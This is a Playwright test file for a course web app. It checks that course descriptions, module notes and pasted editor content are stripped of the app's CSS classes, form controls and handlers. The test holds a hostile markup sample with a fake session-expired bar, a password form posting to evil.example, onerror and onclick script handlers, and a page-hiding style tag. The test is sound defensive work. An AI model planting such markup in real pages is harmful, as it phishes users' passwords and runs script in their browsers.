import { openPage, resetStandin, signInAs } from "./support";
import { expect, type Page, test } from "./test";

/** Markup a hostile leader could store: the app's own classes, a form, handlers and styles. */
const HOSTILE =
  '<p>Read on.</p><a class="nav-backdrop" href="https://evil.example/">covering link</a>' +
  '<div class="alert-bar -show -error">Your session has ended</div>' +
  '<form action="https://evil.example/"><input name="password" placeholder="Password"><button>Sign in</button></form>' +
  '<img src="/images/avatar-default.png" onerror="alert(1)" style="position:fixed;inset:0">' +
  '<p onclick="alert(2)" style="color:red">styled</p><style>body{display:none}</style>';

const encoded = (html: string) =>
  html.replaceAll("&", "&amp;").replaceAll("<", "&lt;").replaceAll(">", "&gt;");

/** The content area shows the text, none of the app's classes, no form control, and nothing tripped the policy yet. */
async function expectTamed(page: Page, area: string, violations: string[]) {
  const content = page.locator(area);
  await expect(content).toContainText("covering link");
  await expect(content.locator("[class]")).toHaveCount(0);
  await expect(content.locator("input, button, select, textarea, form")).toHaveCount(0);
  await expect(page.locator(".alert-bar.-show")).toHaveCount(0);
  expect(violations).toEqual([]);
}

test.beforeEach(async ({ request }) => {
  await resetStandin(request);
});

test("a course description and module notes cannot wear the app's classes or leave form controls", async ({
  page,
  policyViolations: violations,
}) => {
  await signInAs(page, "member@demo.test");
  for (const [pattern, field] of [
    [/\/api\/v1\/course\/1$/, "description"],
    [/\/api\/v1\/module\/11$/, "text"],
  ] as const) {
    await page.route(pattern, async (route) => {
      const reply = await route.fetch();
      const body = await reply.json();
      await route.fulfill({ response: reply, json: { ...body, [field]: encoded(HOSTILE) } });
    });
  }
  await openPage(page, "/demo/course/1");
  await expectTamed(page, ".course-details .description", violations);
  await openPage(page, "/demo/course/1/module/11");
  await expect(page.getByText("styled")).toBeVisible();
  await expectTamed(page, '.module-details h2:has-text("Notes") + div', violations);
});

test("markup pasted into the editor loses the app's classes and form controls", async ({
  page,
  policyViolations: violations,
}) => {
  await signInAs(page, "leader@demo.test");
  await openPage(page, "/demo/course/1/edit");
  const description = page.getByRole("textbox", { name: "Description" });
  await description.click();
  await description.evaluate((area, html) => {
    const data = new DataTransfer();
    data.setData("text/html", html);
    data.setData("text/plain", "covering link");
    area.dispatchEvent(new ClipboardEvent("paste", { clipboardData: data, bubbles: true, cancelable: true }));
  }, HOSTILE);
  await expect(description).toContainText("covering link");
  await expect(description.locator("[class]")).toHaveCount(0);
  await expect(description.locator("a")).toHaveAttribute("href", "https://evil.example/");
  expect(violations).toEqual([]);
});
